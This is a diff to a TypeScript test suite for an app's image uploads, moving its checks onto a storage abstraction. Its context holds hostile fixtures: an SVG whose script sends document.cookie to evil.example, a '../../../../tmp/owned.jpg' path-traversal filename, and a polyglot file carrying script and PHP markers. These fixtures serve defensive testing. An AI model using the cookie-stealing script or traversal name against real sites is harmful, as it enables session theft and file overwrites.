@@ -8,7 +8,7 @@ import { describe, expect, it } from 'vitest'
 import { API_KEY, build, type TestApp } from './helper.ts'
 import { upload } from './estates-support.ts'
 import { changes, describeChanges, snapshot } from './support/snapshot.ts'
-import { filesUnder, solidPng } from './support/pictures.ts'
+import { filesUnder, solidPng, storedBytes, storedObjects } from './support/pictures.ts'
 import { NASTY_TEXTS } from './support/hostile.ts'
 import { jpeg } from './support/factory.ts'
 
@@ -17,6 +17,9 @@ const SVG = `<?xml version="1.0"?>
   <script>fetch('http://evil.example/?c=' + document.cookie)</script>
   <rect width="64" height="64" fill="red"/>
 </svg>`
+
+/** The changes of a snapshot but the picture bytes a store in the database keeps (seen through the store instead). */
+const withoutBytes = <T extends { table: string }>(diff: T[]) => diff.filter((c) => !c.table.startsWith('picture_blob'))
 
 /** The data directory's whole tree, the database files aside. */
 function disk(t: TestApp): string[] {
@@ -79,11 +82,14 @@ describe('hostile pictures', () => {
   it('a real picture under a name with ../ is stored under a name of its own, inside the picture folder only', async () => {
     const t = await build()
     const user = await t.signIn()
-    const files = disk(t)
+    const outsidePictures = () => disk(t).filter((f) => !f.startsWith('pics/'))
+    const files = outsidePictures()
     const res = await upload(t, await jpeg(), { token: user.token, fileName: '../../../../tmp/owned.jpg' })
     const name = res.json().name
     expect(name).toMatch(/^[0-9a-f]{32}\.jpg$/)
-    expect(disk(t)).toEqual([...files, `pics/${name}`, `pics/${name.replace('.jpg', '.thumb.jpg')}`].sort())
+    expect(outsidePictures()).toEqual(files)
+    // The store's objects (the picture folder's files when it is the folder) are the picture and its thumbnail alone.
+    expect(await storedObjects(t)).toEqual([name, name.replace('.jpg', '.thumb.jpg')].sort())
     expect(fs.existsSync('/tmp/owned.jpg')).toBe(false)
   })
 
@@ -97,7 +103,7 @@ describe('hostile pictures', () => {
     const res = await upload(t, polyglot, { token: user.token, type: 'text/html' })
     expect(res.json().status).toBe('ok')
     for (const file of [res.json().name, res.json().name.replace('.jpg', '.thumb.jpg')]) {
-      const stored = fs.readFileSync(path.join(t.config.dataDir, 'pics', file))
+      const stored = await storedBytes(t, file)
       expect(stored.includes(Buffer.from('<script>'))).toBe(false)
       expect(stored.includes(Buffer.from('<?php'))).toBe(false)
       expect((await sharp(stored).metadata()).format).toBe('jpeg')
@@ -221,7 +227,7 @@ describe('hostile pictures', () => {
       if (want === 'ok') {
         expect(accepted, what).toBe(true)
         expect(
-          diff.map((c) => [c.table, c.added.length]),
+          withoutBytes(diff).map((c) => [c.table, c.added.length]),
           what,
         ).toEqual([
           ['pictures', 1],
@@ -275,12 +281,16 @@ describe('hostile pictures', () => {
         expect(res.statusCode, what).toBeLessThan(500)
         const diff = await changes(t.app.db, before, await snapshot(t.app.db))
         if (res.statusCode === 200 && res.json().status === 'ok') {
-          expect(diff.map((c) => [c.table, c.added.length, c.removed.length, c.changed.length])).toEqual([
+          const model = withoutBytes(diff)
+          expect(model.map((c) => [c.table, c.added.length, c.removed.length, c.changed.length])).toEqual([
             ['pictures', 1, 0, 0],
             ['upload_log', 1, 0, 0],
           ])
-          expect(Number(diff[0].added[0].user_id)).toBe(user.id)
-          expect(disk(t).length).toBe(files.length + 2)
+          expect(Number(model[0].added[0].user_id)).toBe(user.id)
+          const name = String(model[0].added[0].name)
+          expect((await storedObjects(t)).filter((n) => n.startsWith(name.slice(0, 32)))).toEqual(
+            [name, name.replace('.jpg', '.thumb.jpg')].sort(),
+          )
         } else {
           expect(describeChanges(diff), what).toBe('')
           expect(disk(t), what).toEqual(files)
